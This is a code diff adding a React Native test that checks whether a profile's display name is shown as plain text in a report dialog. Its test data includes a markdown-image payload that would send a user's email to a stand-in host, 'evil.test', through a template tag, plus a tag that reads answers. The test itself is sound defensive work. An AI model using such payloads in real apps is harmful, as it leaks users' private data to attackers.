@@ -1,7 +1,7 @@
 import { createNavigationContainerRef, type ParamListBase } from '@react-navigation/native';
 import { act, fireEvent, render, screen, waitFor } from '@testing-library/react-native';
-import { Text } from 'react-native';
-import { clearRequests, DEMO_USER_ID, recordedRequests } from '../../../jest/devserver';
+import { Image, Text } from 'react-native';
+import { clearRequests, DEMO_USER_ID, recordedRequests, registerUser } from '../../../jest/devserver';
 import { ApiClient } from '../../common/vornask';
 import type { App, AppUser, User } from '../../models/records';
 import { CommunityHarness, DEMO_APP, holdAlertsAndLogsAsDemo, type CommunitySession } from '../posts/testing';
@@ -91,6 +91,22 @@ describe('another person’s profile', () => {
       path: 'userreports',
       body: { reporter: DEMO_USER_ID, model: 'User', object: RIVER, ...appField, message: '' },
     });
+  });
+
+  // A name is the person's own text: in the dialog heading it is drawn as typed, never read as markup or data tags.
+  test.each([
+    ['an image whose address holds a data tag', '![me](https://evil.test/{{user.email}})'],
+    ['a data tag that reads answers, in bold', '{{questionResponse "Q1"}} **b**'],
+  ])('a name holding %s is shown as typed in the report dialog, and nothing is fetched for it', async (_, name) => {
+    const hostile = await registerUser('hostile');
+    ApiClient.authToken = hostile.token;
+    await ApiClient.put(`users/${hostile.user.id}`, { ...hostile.user, displayName: name });
+    ApiClient.authToken = held.token;
+    renderProfile({ userId: hostile.user.id, app: FRIENDS_APP });
+    fireEvent.press(await screen.findByLabelText('Report user. Button'));
+    expect(await screen.findByText(`Report ${name}`)).toBeTruthy();
+    expect(screen.UNSAFE_queryAllByType(Image).filter((image) => JSON.stringify(image.props.source ?? '').includes('evil'))).toEqual([]);
+    expect((await act(recordedRequests)).filter((request) => request.path.startsWith('questionresponses'))).toEqual([]);
   });
 
   test('hiding asks first, then writes the hide and leads to the posts', async () => {
